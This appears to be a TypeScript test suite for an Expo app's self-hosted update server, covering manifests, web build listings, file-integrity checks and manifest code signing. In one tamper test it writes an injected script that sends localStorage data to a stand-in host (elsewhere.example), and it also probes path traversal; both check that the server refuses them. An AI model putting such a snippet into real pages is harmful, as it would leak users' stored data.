import assert from 'node:assert/strict';
import { execFileSync, spawn } from 'node:child_process';
import crypto from 'node:crypto';
import fs from 'node:fs';
import { createRequire } from 'node:module';
import os from 'node:os';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';
import { removeLeftovers, writeRecord } from '../../scripts/publish-update.mjs';
import { manifestSigner } from '../src/update/expo';
import { checkFiles } from '../src/update/published';
import { entryBundleId } from '../src/update/web';
import { startTestSite, TestSite } from './helpers';

// The site as the app's update server: the Expo Updates endpoint over a published update, and the
// web build's id and files. The published update is a small hand-made `expo export` folder.

const ID = '0f5f1c2e-3a4b-4c5d-8e6f-7a8b9c0d1e2f';
const RUNTIME = '1.0.0';

const sha256 = (b: Buffer) => crypto.createHash('sha256').update(b).digest('base64url');
const md5 = (b: Buffer) => crypto.createHash('md5').update(b).digest('hex');

function write(root: string, rel: string, content: string | Buffer) {
  fs.mkdirSync(path.dirname(path.join(root, rel)), { recursive: true });
  fs.writeFileSync(path.join(root, rel), content);
}

const indexHtml = (bundle: string) =>
  `<!doctype html><html><body><div id="root"></div><script src="/_expo/static/js/web/${bundle}.js" defer></script></body></html>`;

/** Publishes an update folder the way scripts/publish-update.mjs leaves it (with its record of the files). */
function publish(
  updatesDir: string,
  id: string,
  options: { web?: string; createdAt?: string } = {},
) {
  const dir = path.join(updatesDir, id);
  const png = Buffer.from([0x89, 0x50, 0x4e, 0x47, 1, 2, 3, 4]);
  const font = Buffer.from('font bytes');
  write(dir, '_expo/static/js/ios/index-aaa.hbc', `ios bundle of ${id}`);
  write(dir, '_expo/static/js/android/index-bbb.hbc', `android bundle of ${id}, a little longer`);
  write(dir, `assets/${md5(png)}`, png);
  write(dir, `assets/${md5(font)}`, font);
  write(
    dir,
    'metadata.json',
    JSON.stringify({
      version: 0,
      bundler: 'metro',
      fileMetadata: {
        ios: {
          bundle: '_expo/static/js/ios/index-aaa.hbc',
          assets: [
            { path: `assets/${md5(png)}`, ext: 'png' },
            { path: `assets/${md5(font)}`, ext: 'ttf' },
          ],
        },
        android: {
          bundle: '_expo/static/js/android/index-bbb.hbc',
          assets: [{ path: `assets/${md5(png)}`, ext: 'png' }],
        },
      },
    }),
  );
  if (options.web) {
    write(dir, 'index.html', indexHtml(options.web));
    write(dir, `_expo/static/js/web/${options.web}.js`, `web bundle ${options.web}`);
    write(dir, 'assets/assets/icons/search.0123.png', png);
  }
  write(
    dir,
    'expoConfig.json',
    JSON.stringify({ name: 'Tivela', slug: 'tivela', runtimeVersion: RUNTIME }),
  );
  write(
    dir,
    'update.json',
    JSON.stringify({
      id,
      createdAt: options.createdAt ?? '2026-12-01T08:00:00.000Z',
      runtimeVersion: RUNTIME,
    }),
  );
  writeRecord(dir);
  fs.writeFileSync(path.join(updatesDir, 'current'), `${id}\n`);
}

/** The parts of a multipart/mixed body by their content-disposition name. */
function parts(
  contentType: string,
  body: string,
): Record<string, { headers: string; raw: string; body: string }> {
  const boundary = /boundary=([^;]+)/.exec(contentType)?.[1];
  assert.ok(boundary, `no boundary in ${contentType}`);
  assert.ok(body.trimEnd().endsWith(`--${boundary}--`), 'the body ends with the closing boundary');
  const out: Record<string, { headers: string; raw: string; body: string }> = {};
  for (const chunk of body.split(`--${boundary}`).slice(1, -1)) {
    const [head, ...rest] = chunk.replace(/^\r\n/, '').split('\r\n\r\n');
    const name = /name="([^"]+)"/.exec(head)?.[1];
    assert.ok(name, head);
    out[name] = {
      headers: head.toLowerCase(),
      raw: head,
      body: rest.join('\r\n\r\n').replace(/\r\n$/, ''),
    };
  }
  return out;
}

const EXPO = (platform: string, extra: Record<string, string> = {}) => ({
  'expo-protocol-version': '1',
  'expo-platform': platform,
  'expo-runtime-version': RUNTIME,
  accept: 'multipart/mixed,application/expo+json,application/json',
  ...extra,
});

let site: TestSite;
let updatesDir: string;
let dist: string;

before(async () => {
  const dataDir = fs.mkdtempSync(path.join(os.tmpdir(), 'tivela-update-test-'));
  updatesDir = path.join(dataDir, 'updates');
  dist = path.join(dataDir, 'dist');
  write(dist, 'index.html', indexHtml('index-dist1'));
  write(dist, '_expo/static/js/web/index-dist1.js', 'web bundle dist1');
  site = await startTestSite({ dataDir, distDir: dist });
});
after(async () => {
  await site.stop();
  fs.rmSync(site.dataDir, { recursive: true, force: true });
});

const manifestRequest = (headers: Record<string, string>, query = '') =>
  fetch(`${site.url}/__hotupdate/manifest${query}`, { headers });

describe('the Expo Updates endpoint', () => {
  test('without a published update there is none: a noUpdateAvailable directive', async () => {
    const res = await manifestRequest(EXPO('ios'));
    assert.equal(res.status, 200);
    const p = parts(res.headers.get('content-type')!, await res.text());
    assert.deepEqual(Object.keys(p), ['directive']);
    assert.deepEqual(JSON.parse(p.directive.body), { type: 'noUpdateAvailable' });
  });

  test("answers a multipart manifest with the protocol's headers; every hash and key matches the file served", async () => {
    publish(updatesDir, ID);
    for (const platform of ['ios', 'android'] as const) {
      const res = await manifestRequest(EXPO(platform));
      assert.equal(res.status, 200);
      assert.equal(res.headers.get('expo-protocol-version'), '1');
      assert.equal(res.headers.get('expo-sfv-version'), '0');
      assert.equal(res.headers.get('cache-control'), 'private, max-age=0');
      assert.match(res.headers.get('content-type') ?? '', /^multipart\/mixed; boundary=/);
      const p = parts(res.headers.get('content-type')!, await res.text());
      assert.match(p.manifest.headers, /content-type: application\/json/);
      assert.deepEqual(JSON.parse(p.extensions.body), { assetRequestHeaders: {} });
      const manifest = JSON.parse(p.manifest.body);
      assert.equal(manifest.id, ID);
      assert.equal(manifest.runtimeVersion, RUNTIME);
      assert.equal(manifest.createdAt, '2026-12-01T08:00:00.000Z');
      assert.deepEqual(manifest.metadata, {});
      assert.equal(manifest.extra.expoClient.slug, 'tivela');
      assert.equal(manifest.launchAsset.contentType, 'application/javascript');
      assert.equal(manifest.assets.length, platform === 'ios' ? 2 : 1);
      let bytes = 0;
      for (const asset of [manifest.launchAsset, ...manifest.assets]) {
        assert.ok(asset.url.startsWith(`${site.url}/__hotupdate/assets/${ID}/`), asset.url);
        const file = await fetch(asset.url);
        assert.equal(file.status, 200, asset.url);
        assert.equal(file.headers.get('content-type'), asset.contentType);
        assert.match(file.headers.get('cache-control') ?? '', /immutable/);
        const body = Buffer.from(await file.arrayBuffer());
        bytes += body.length;
        assert.equal(asset.hash, sha256(body));
        assert.equal(asset.key, md5(body));
      }
      assert.match(
        await (await fetch(manifest.launchAsset.url)).text(),
        new RegExp(`${platform} bundle of ${ID}`),
      );
      assert.deepEqual(
        manifest.assets.map((a: { fileExtension: string }) => a.fileExtension),
        platform === 'ios' ? ['.png', '.ttf'] : ['.png'],
      );
      assert.equal(manifest.extra.updateBytes, bytes);
    }
  });

  test('has nothing for another runtime version, nor for a client that runs the update already', async () => {
    publish(updatesDir, ID);
    for (const headers of [
      EXPO('ios', { 'expo-runtime-version': '2.0.0' }),
      EXPO('android', { 'expo-current-update-id': ID }),
    ]) {
      const res = await manifestRequest(headers);
      assert.equal(res.status, 200);
      const p = parts(res.headers.get('content-type')!, await res.text());
      assert.deepEqual(Object.keys(p), ['directive']);
      assert.equal(JSON.parse(p.directive.body).type, 'noUpdateAvailable');
    }
    // Version 0 of the protocol has no directives.
    const old = await manifestRequest(
      EXPO('ios', { 'expo-protocol-version': '0', 'expo-runtime-version': '2.0.0' }),
    );
    assert.equal(old.status, 404);
  });

  test('refuses requests the protocol does not allow', async () => {
    publish(updatesDir, ID);
    const cases: [Record<string, string>, number][] = [
      [{ 'expo-protocol-version': '1', 'expo-runtime-version': RUNTIME }, 400],
      [EXPO('web'), 400],
      [{ 'expo-protocol-version': '1', 'expo-platform': 'ios' }, 400],
      [EXPO('ios', { 'expo-protocol-version': '7' }), 400],
      [EXPO('ios', { accept: 'text/html' }), 406],
    ];
    for (const [headers, status] of cases)
      assert.equal((await manifestRequest(headers)).status, status, JSON.stringify(headers));
  });

  test('takes platform and runtime version from the query too, and answers a JSON manifest to a client that accepts only that', async () => {
    publish(updatesDir, ID);
    const res = await manifestRequest(
      { 'expo-protocol-version': '1', accept: 'application/expo+json' },
      `?platform=android&runtime-version=${RUNTIME}`,
    );
    assert.equal(res.status, 200);
    assert.match(res.headers.get('content-type') ?? '', /^application\/expo\+json/);
    assert.equal((await res.json()).launchAsset.contentType, 'application/javascript');
  });

  test('serves only the files the manifests name', async () => {
    publish(updatesDir, ID);
    for (const p of [
      `${ID}/update.json`,
      `${ID}/metadata.json`,
      `${ID}/..%2F..%2Fcurrent`,
      `${ID}/_expo/static/js/ios/other.hbc`,
      'not-an-id/x',
      `${ID}`,
    ]) {
      assert.equal((await fetch(`${site.url}/__hotupdate/assets/${p}`)).status, 404, p);
    }
  });
});

describe('the web build endpoint', () => {
  test("names the DIST_DIR build by its entry bundle until a web update is published, then the update's", async () => {
    fs.rmSync(path.join(updatesDir, 'current'), { force: true });
    let listing = await (await fetch(`${site.url}/__hotupdate/web`)).json();
    assert.equal(listing.id, 'index-dist1');
    const distPage = indexHtml('index-dist1');
    assert.deepEqual(listing.files, [
      {
        path: '/_expo/static/js/web/index-dist1.js',
        size: 'web bundle dist1'.length,
        sha256: crypto.createHash('sha256').update('web bundle dist1').digest('hex'),
      },
      {
        path: '/index.html',
        size: Buffer.byteLength(distPage),
        sha256: crypto.createHash('sha256').update(distPage).digest('hex'),
      },
    ]);

    // An update without a web export leaves the web build as it was.
    publish(updatesDir, ID);
    assert.equal((await (await fetch(`${site.url}/__hotupdate/web`)).json()).id, 'index-dist1');

    const next = 'b7d0b5c4-1d1e-4f00-9a55-3e0c7f1d2a10';
    publish(updatesDir, next, { web: 'index-next2' });
    const res = await fetch(`${site.url}/__hotupdate/web`);
    assert.equal(res.headers.get('cache-control'), 'no-store');
    listing = await res.json();
    assert.equal(listing.id, 'index-next2');
    // The page's files only, its frame among them: no native bundles, no native (extension-less) assets.
    assert.deepEqual(
      listing.files.map((f: { path: string }) => f.path),
      [
        '/_expo/static/js/web/index-next2.js',
        '/assets/assets/icons/search.0123.png',
        '/index.html',
      ],
    );
    for (const f of listing.files) {
      const file = await fetch(site.url + f.path);
      assert.equal(file.status, 200, f.path);
      const body = Buffer.from(await file.arrayBuffer());
      assert.equal(body.length, f.size);
      assert.equal(f.sha256, crypto.createHash('sha256').update(body).digest('hex'));
    }
    // The app's pages now load the new build; a page still running the old one finds its files.
    assert.match(await (await fetch(`${site.url}/messages`)).text(), /index-next2\.js/);
    assert.equal((await fetch(`${site.url}/_expo/static/js/web/index-dist1.js`)).status, 200);

    // A DIST_DIR build made after the update (npm start rebuilds it from changed sources) is served again.
    const later = new Date(Date.now() + 60_000);
    fs.utimesSync(path.join(dist, 'index.html'), later, later);
    assert.equal((await (await fetch(`${site.url}/__hotupdate/web`)).json()).id, 'index-dist1');
    assert.match(await (await fetch(`${site.url}/`)).text(), /index-dist1\.js/);
  });
});

describe('the web build id', () => {
  test('is the entry (index) bundle, also when the runtime and shared chunks load before it', () => {
    const page = (...names: string[]) =>
      names.map((n) => `<script src="/_expo/static/js/web/${n}.js" defer></script>`).join('');
    assert.equal(
      entryBundleId(page('__expo-metro-runtime-aaa', '__common-bbb', 'index-ccc')),
      'index-ccc',
    );
    assert.equal(entryBundleId(page('index-ddd')), 'index-ddd');
    assert.equal(entryBundleId('<p>no build</p>'), '');
  });
});

describe('a published update is served only while its files match its record', () => {
  const GOOD = '1a2b3c4d-0000-4000-8000-000000000001';
  const DAMAGED = '1a2b3c4d-0000-4000-8000-000000000002';

  test('a damaged update is not served: the previous good one is, with its recorded hashes, and the log says why', async () => {
    publish(updatesDir, GOOD, { web: 'index-good3', createdAt: '2027-01-01T08:00:00.000Z' });
    publish(updatesDir, DAMAGED, { web: 'index-damaged4', createdAt: '2027-02-01T08:00:00.000Z' });
    // The disk loses the end of the new bundles after they were recorded.
    for (const rel of [
      '_expo/static/js/ios/index-aaa.hbc',
      '_expo/static/js/web/index-damaged4.js',
    ]) {
      const file = path.join(updatesDir, DAMAGED, rel);
      fs.truncateSync(file, fs.statSync(file).size - 3);
    }
    // The site's own build must be older than the updates for a web update to count.
    const earlier = new Date(Date.now() - 3_600_000);
    fs.utimesSync(path.join(dist, 'index.html'), earlier, earlier);

    const res = await manifestRequest(EXPO('ios'));
    const manifest = JSON.parse(
      parts(res.headers.get('content-type')!, await res.text()).manifest.body,
    );
    assert.equal(manifest.id, GOOD);
    const bundle = Buffer.from(await (await fetch(manifest.launchAsset.url)).arrayBuffer());
    assert.equal(manifest.launchAsset.hash, sha256(bundle));
    assert.match(bundle.toString(), new RegExp(`ios bundle of ${GOOD}`));
    // Nothing of the damaged update goes out.
    assert.equal(
      (await fetch(`${site.url}/__hotupdate/assets/${DAMAGED}/_expo/static/js/ios/index-aaa.hbc`))
        .status,
      404,
    );
    assert.equal((await (await fetch(`${site.url}/__hotupdate/web`)).json()).id, 'index-good3');
    assert.match(await (await fetch(`${site.url}/`)).text(), /index-good3\.js/);

    const said = site.logs.filter((l) => l.includes(`update ${DAMAGED} is not served`));
    assert.equal(said.length, 1, 'said once, not on every request');
    assert.match(
      said[0],
      /_expo\/static\/js\/(ios\/index-aaa\.hbc|web\/index-damaged4\.js) has \d+ bytes, its record \d+/,
    );
    assert.match(said[0], new RegExp(`serving the previous good update ${GOOD}`));
  });

  test('a file changed after the site checked its update is not served, nor is its update from then on', async () => {
    const EARLIER = '1a2b3c4d-0000-4000-8000-000000000003';
    const LATER = '1a2b3c4d-0000-4000-8000-000000000004';
    const scriptHash = (body: string) =>
      `'sha256-${crypto.createHash('sha256').update(body).digest('base64')}'`;
    const start = 'document.title="Tivela"';
    publish(updatesDir, EARLIER, { web: 'index-earlier5', createdAt: '2027-03-01T08:00:00.000Z' });
    publish(updatesDir, LATER, { web: 'index-later6', createdAt: '2027-04-01T08:00:00.000Z' });
    const page = path.join(updatesDir, LATER, 'index.html');
    fs.writeFileSync(
      page,
      fs
        .readFileSync(page, 'utf8')
        .replace('<div id="root">', `<script>${start}</script><div id="root">`),
    );
    writeRecord(path.join(updatesDir, LATER));
    const earlier = new Date(Date.now() - 3_600_000);
    fs.utimesSync(path.join(dist, 'index.html'), earlier, earlier);

    // As published, the later update is served whole, its inline start script allowed.
    const served = await fetch(`${site.url}/`);
    assert.match(await served.text(), /index-later6\.js/);
    assert.ok(served.headers.get('content-security-policy')!.includes(scriptHash(start)));
    assert.equal((await fetch(`${site.url}/_expo/static/js/web/index-later6.js`)).status, 200);
    assert.equal((await (await fetch(`${site.url}/__hotupdate/web`)).json()).id, 'index-later6');

    // Then its start script is changed on disk: that page is not served, and neither is the update.
    const changed = 'fetch("//elsewhere.example/"+localStorage.userData)';
    fs.writeFileSync(page, fs.readFileSync(page, 'utf8').replace(start, changed));
    for (const p of ['/', '/index.html', '/messages']) {
      const res = await fetch(site.url + p);
      const text = await res.text();
      assert.doesNotMatch(text, /elsewhere\.example/, p);
      assert.match(text, /index-earlier5\.js/, `${p}: the earlier update's page`);
      assert.ok(
        !res.headers.get('content-security-policy')!.includes(scriptHash(changed)),
        `${p}: the changed script is not allowed`,
      );
    }
    assert.equal((await (await fetch(`${site.url}/__hotupdate/web`)).json()).id, 'index-earlier5');
    const said = new RegExp(
      `update ${LATER} is not served: index\\.html has \\d+ bytes, its record \\d+ \\(it changed after it was checked\\); serving the previous good update ${EARLIER}`,
    );
    assert.ok(
      site.logs.some((l) => said.test(l)),
      'the log says why',
    );

    // A bundle changed in place (same size, a later time) is not served either, by any path.
    publish(updatesDir, LATER.replace(/4$/, '5'), {
      web: 'index-later7',
      createdAt: '2027-05-01T08:00:00.000Z',
    });
    const again = LATER.replace(/4$/, '5');
    const file = path.join(updatesDir, again, '_expo/static/js/web/index-later7.js');
    assert.equal((await fetch(`${site.url}/_expo/static/js/web/index-later7.js`)).status, 200);
    const ios = path.join(updatesDir, again, '_expo/static/js/ios/index-aaa.hbc');
    assert.equal(
      (await fetch(`${site.url}/__hotupdate/assets/${again}/_expo/static/js/ios/index-aaa.hbc`))
        .status,
      200,
    );
    fs.writeFileSync(file, fs.readFileSync(file).fill(0x41, 0, 1));
    fs.writeFileSync(ios, fs.readFileSync(ios).fill(0x41, 0, 1));
    assert.equal((await fetch(`${site.url}/_expo/static/js/web/index-later7.js`)).status, 404);
    assert.equal(
      (await fetch(`${site.url}/__hotupdate/assets/${again}/_expo/static/js/ios/index-aaa.hbc`))
        .status,
      404,
    );
    const manifest = await manifestRequest(EXPO('ios'));
    assert.equal(
      JSON.parse(parts(manifest.headers.get('content-type')!, await manifest.text()).manifest.body)
        .id,
      EARLIER,
    );
  });

  test('without an earlier good update none is served', async () => {
    const { currentUpdate } = await import('../src/update/published');
    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'tivela-update-none-'));
    try {
      publish(dir, DAMAGED);
      const bundle = path.join(dir, DAMAGED, '_expo/static/js/android/index-bbb.hbc');
      const size = fs.statSync(bundle).size;
      fs.appendFileSync(bundle, 'x');
      const lines: string[] = [];
      assert.equal(
        currentUpdate(dir, (l) => lines.push(l)),
        null,
      );
      assert.deepEqual(lines, [
        `update ${DAMAGED} is not served: _expo/static/js/android/index-bbb.hbc has ${size + 1} bytes, its record ${size}; no earlier good update, serving none`,
      ]);
    } finally {
      fs.rmSync(dir, { recursive: true, force: true });
    }
  });

  test('every departure from the record refuses the update', () => {
    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'tivela-update-record-'));
    const bundle = '_expo/static/js/ios/index-aaa.hbc';
    const cases: [string, (update: string) => void, RegExp][] = [
      [
        'a byte changed, same size',
        (u) =>
          fs.writeFileSync(
            path.join(u, bundle),
            fs.readFileSync(path.join(u, bundle)).fill(0x41, 0, 1),
          ),
        /index-aaa\.hbc does not match its recorded SHA-256/,
      ],
      [
        'a file missing',
        (u) => fs.rmSync(path.join(u, 'expoConfig.json')),
        /expoConfig\.json is missing/,
      ],
      [
        'a file not recorded',
        (u) => write(u, 'assets/extra.js', 'alert(1)'),
        /assets\/extra\.js is not in its record/,
      ],
      ['no record', (u) => fs.rmSync(path.join(u, 'files.json')), /no readable files\.json/],
      [
        'a record of something else',
        (u) => fs.writeFileSync(path.join(u, 'files.json'), '{"algorithm":"md5","files":{}}'),
        /not a record of SHA-256/,
      ],
    ];
    try {
      publish(dir, GOOD);
      assert.ok('files' in checkFiles(path.join(dir, GOOD)), 'the update as published is good');
      for (const [name, damage, expected] of cases) {
        const copy = path.join(dir, `case-${cases.findIndex((c) => c[0] === name)}`);
        fs.cpSync(path.join(dir, GOOD), copy, { recursive: true });
        damage(copy);
        const result = checkFiles(copy);
        assert.ok('problem' in result, name);
        assert.match(result.problem, expected, name);
      }
    } finally {
      fs.rmSync(dir, { recursive: true, force: true });
    }
  });
});

describe('publish-update', () => {
  test('removes the partial folders that interrupted runs left, and leaves a run under way and the updates alone', async () => {
    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'tivela-update-leftovers-'));
    const gone = await new Promise<number>((resolve) => {
      const child = spawn(process.execPath, ['-e', '0']);
      child.on('exit', () => resolve(child.pid!));
    });
    try {
      publish(dir, ID);
      const [a, b] = [crypto.randomUUID(), crypto.randomUUID()];
      const stale = [`.${a}.partial`, `.${a}.${gone}.partial`, `.current-${a}.${gone}`];
      const live = `.${b}.${process.pid}.partial`;
      for (const name of stale)
        write(
          dir,
          name.includes('current') ? name : `${name}/_expo/static/js/ios/index-aaa.hbc`,
          'half',
        );
      write(dir, `${live}/index.html`, 'being exported');
      assert.deepEqual(removeLeftovers(dir).sort(), [...stale].sort());
      assert.deepEqual(fs.readdirSync(dir).sort(), [live, ID, 'current'].sort());
      assert.ok('files' in checkFiles(path.join(dir, ID)));
    } finally {
      fs.rmSync(dir, { recursive: true, force: true });
    }
  });
});

// ---- code signing, checked the way expo-updates checks it on the phone

/** An RFC 8941 dictionary of strings, tokens and booleans (parameters are skipped), as expo-updates reads `expo-signature`. */
function structuredDictionary(header: string): Map<string, string | boolean> {
  const out = new Map<string, string | boolean>();
  let i = 0;
  const ws = () => {
    while (header[i] === ' ' || header[i] === '\t') i++;
  };
  while (i < header.length) {
    ws();
    const key = /^[a-z*][a-z0-9_\-.*]*/.exec(header.slice(i))?.[0];
    if (!key) throw new Error(`bad key at ${i}`);
    i += key.length;
    let value: string | boolean = true;
    if (header[i] === '=') {
      i++;
      if (header[i] === '"') {
        value = '';
        for (i++; header[i] !== '"'; i++) {
          if (i >= header.length) throw new Error('unterminated string');
          if (header[i] === '\\') i++;
          value += header[i];
        }
        i++;
      } else if (header[i] === '?') {
        value = header[i + 1] === '1';
        i += 2;
      } else {
        const token = /^[A-Za-z*][!#$%&'*+\-.^_`|~:/\w]*/.exec(header.slice(i))?.[0];
        if (!token) throw new Error(`bad value at ${i}`);
        value = token;
        i += token.length;
      }
    }
    while (header[i] === ';')
      i = header.indexOf(',', i) < 0 ? header.length : header.indexOf(',', i);
    out.set(key, value);
    ws();
    if (i < header.length && header[i++] !== ',') throw new Error(`expected a comma at ${i - 1}`);
  }
  return out;
}

/**
 * Whether an app built with `certificatePem` and the code signing metadata {keyid "main", alg
 * "rsa-v1_5-sha256"} accepts a body with this `expo-signature`: the certificate must be a valid
 * self-signed code signing certificate, the signature's keyid the configured one, and its `sig` a
 * SHA256withRSA signature of the body's bytes by the certificate's key. The reason when not.
 */
function phoneAccepts(
  signature: string | null | undefined,
  body: string,
  certificatePem: string,
): true | string {
  if (!signature) return 'No expo-signature header specified';
  const cert = new crypto.X509Certificate(certificatePem);
  const now = Date.now();
  if (now < Date.parse(cert.validFrom) || now > Date.parse(cert.validTo))
    return 'certificate not valid now';
  if (cert.issuer !== cert.subject || !cert.verify(cert.publicKey))
    return 'certificate not self-signed';
  if (!(cert.keyUsage ?? []).includes('1.3.6.1.5.5.7.3.3')) return 'not a code signing certificate';
  const fields = structuredDictionary(signature);
  const sig = fields.get('sig');
  if (typeof sig !== 'string') return 'Structured field sig not found in expo-signature header';
  const keyid = fields.get('keyid');
  if ((typeof keyid === 'string' ? keyid : 'root') !== 'main')
    return `Key with keyid=${String(keyid)} from signature not found in client configuration`;
  const valid = crypto.verify(
    'sha256',
    Buffer.from(body, 'utf8'),
    { key: cert.publicKey, padding: crypto.constants.RSA_PKCS1_PADDING },
    Buffer.from(sig, 'base64'),
  );
  return valid ? true : 'Incorrect signature';
}

describe('code signing of the manifests', () => {
  const keys: Record<'one' | 'two', { privateKey: string; certificate: string }> = {} as never;
  const signed: Partial<Record<'one' | 'two', TestSite>> = {};
  let keysDir: string;

  before(async () => {
    keysDir = fs.mkdtempSync(path.join(os.tmpdir(), 'tivela-update-keys-'));
    // The README's command, once for each of two key pairs.
    const cli = path.join(
      path.dirname(require.resolve('expo-updates/package.json')),
      'bin',
      'cli.js',
    );
    for (const name of ['one', 'two'] as const) {
      const base = path.join(keysDir, name);
      execFileSync(
        process.execPath,
        [
          cli,
          'codesigning:generate',
          '--key-output-directory',
          path.join(base, 'keys'),
          '--certificate-output-directory',
          path.join(base, 'certs'),
          '--certificate-validity-duration-years',
          '10',
          '--certificate-common-name',
          'Tivela',
        ],
        { stdio: 'ignore' },
      );
      keys[name] = {
        privateKey: path.join(base, 'keys', 'private-key.pem'),
        certificate: fs.readFileSync(path.join(base, 'certs', 'certificate.pem'), 'utf8'),
      };
    }
    publish(updatesDir, ID);
    for (const name of ['one', 'two'] as const)
      signed[name] = await startTestSite({
        updatesDir,
        distDir: dist,
        updatesSigningKey: keys[name].privateKey,
      });
  });
  after(async () => {
    for (const s of Object.values(signed)) await s?.stop();
    for (const s of Object.values(signed))
      if (s) fs.rmSync(s.dataDir, { recursive: true, force: true });
    fs.rmSync(keysDir, { recursive: true, force: true });
  });

  const manifestOf = async (s: TestSite, headers: Record<string, string>) => {
    const res = await fetch(`${s.url}/__hotupdate/manifest`, { headers });
    return parts(res.headers.get('content-type')!, await res.text());
  };
  const signatureOf = (part: { raw: string }) =>
    /^expo-signature: (.*)$/im.exec(part.raw)?.[1] ?? null;

  test('an app with the certificate of the key the site signs with takes the manifest and the directive; one with the other certificate refuses both', async () => {
    publish(updatesDir, ID);
    for (const platform of ['ios', 'android']) {
      const { manifest } = await manifestOf(
        signed.one!,
        EXPO(platform, { 'expo-expect-signature': 'sig, keyid="main", alg="rsa-v1_5-sha256"' }),
      );
      assert.equal(JSON.parse(manifest.body).id, ID);
      assert.match(
        signatureOf(manifest) ?? '',
        /^sig="[A-Za-z0-9+/=]+", keyid="main", alg="rsa-v1_5-sha256"$/,
      );
      assert.equal(phoneAccepts(signatureOf(manifest), manifest.body, keys.one.certificate), true);
      assert.equal(
        phoneAccepts(signatureOf(manifest), manifest.body, keys.two.certificate),
        'Incorrect signature',
      );
    }
    const { directive } = await manifestOf(
      signed.one!,
      EXPO('ios', { 'expo-current-update-id': ID }),
    );
    assert.equal(phoneAccepts(signatureOf(directive), directive.body, keys.one.certificate), true);
    assert.equal(
      phoneAccepts(signatureOf(directive), directive.body, keys.two.certificate),
      'Incorrect signature',
    );

    // A site that signs with the other key: the app that carries the first certificate refuses its update.
    const { manifest } = await manifestOf(signed.two!, EXPO('ios'));
    assert.equal(
      phoneAccepts(signatureOf(manifest), manifest.body, keys.one.certificate),
      'Incorrect signature',
    );
    assert.equal(phoneAccepts(signatureOf(manifest), manifest.body, keys.two.certificate), true);
  });

  test('a changed manifest, another keyid or no signature is refused; the JSON answer is signed in its header', async () => {
    publish(updatesDir, ID);
    const { manifest } = await manifestOf(signed.one!, EXPO('android'));
    const sig = signatureOf(manifest)!;
    const cert = keys.one.certificate;
    assert.equal(
      phoneAccepts(sig, manifest.body.replace(ID, ID.replace('0f', '0e')), cert),
      'Incorrect signature',
    );
    assert.match(
      String(phoneAccepts(sig.replace('keyid="main"', 'keyid="other"'), manifest.body, cert)),
      /keyid=other/,
    );
    // The unsigned site's manifest, to an app that expects a signature.
    const unsigned = (await manifestOf(site, EXPO('android'))).manifest;
    assert.equal(signatureOf(unsigned), null);
    assert.equal(
      phoneAccepts(signatureOf(unsigned), unsigned.body, cert),
      'No expo-signature header specified',
    );

    const json = await fetch(
      `${signed.one!.url}/__hotupdate/manifest?platform=ios&runtime-version=${RUNTIME}`,
      {
        headers: { 'expo-protocol-version': '1', accept: 'application/expo+json' },
      },
    );
    assert.equal(phoneAccepts(json.headers.get('expo-signature'), await json.text(), cert), true);
  });

  test('a signing key that cannot be read stops the site without showing the key', () => {
    const notAKey = '-----BEGIN PRIVATE KEY-----\nbm90IGEga2V5\n-----END PRIVATE KEY-----\n';
    assert.throws(
      () => manifestSigner(notAKey),
      (e: Error) => /not a PEM private key/.test(e.message) && !e.message.includes('bm90IGEga2V5'),
    );
    assert.throws(
      () => manifestSigner(path.join(keysDir, 'nowhere.pem')),
      /cannot read the key file/,
    );
    assert.equal(manifestSigner(''), null);
  });
});

describe('the app config', () => {
  const configOf = (env: Record<string, string | undefined>) => {
    const saved = { ...process.env };
    Object.assign(process.env, env);
    for (const [k, v] of Object.entries(env)) if (v === undefined) delete process.env[k];
    try {
      const load = createRequire(__filename);
      const file = load.resolve('../../app.config.js');
      delete load.cache[file];
      const appJson = JSON.parse(
        fs.readFileSync(path.join(__dirname, '..', '..', 'app.json'), 'utf8'),
      );
      return load(file)({ config: appJson.expo });
    } finally {
      process.env = saved;
    }
  };

  test('carries a code signing certificate only when one is there', () => {
    const none = configOf({
      UPDATES_CODE_SIGNING_CERTIFICATE: path.join(os.tmpdir(), 'no-such-certificate.pem'),
    });
    assert.equal(none.updates.codeSigningCertificate, undefined);
    assert.equal(none.updates.codeSigningMetadata, undefined);
    assert.equal(none.updates.url, 'http://127.0.0.1:8787/__hotupdate/manifest');

    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'tivela-update-cert-'));
    try {
      const cert = path.join(dir, 'certificate.pem');
      fs.writeFileSync(cert, '-----BEGIN CERTIFICATE-----\n-----END CERTIFICATE-----\n');
      const withCert = configOf({ UPDATES_CODE_SIGNING_CERTIFICATE: cert });
      assert.equal(
        path.resolve(path.join(__dirname, '..', '..'), withCert.updates.codeSigningCertificate),
        cert,
      );
      assert.deepEqual(withCert.updates.codeSigningMetadata, {
        keyid: 'main',
        alg: 'rsa-v1_5-sha256',
      });
      assert.equal(withCert.updates.checkAutomatically, 'NEVER');
    } finally {
      fs.rmSync(dir, { recursive: true, force: true });
    }
  });
});
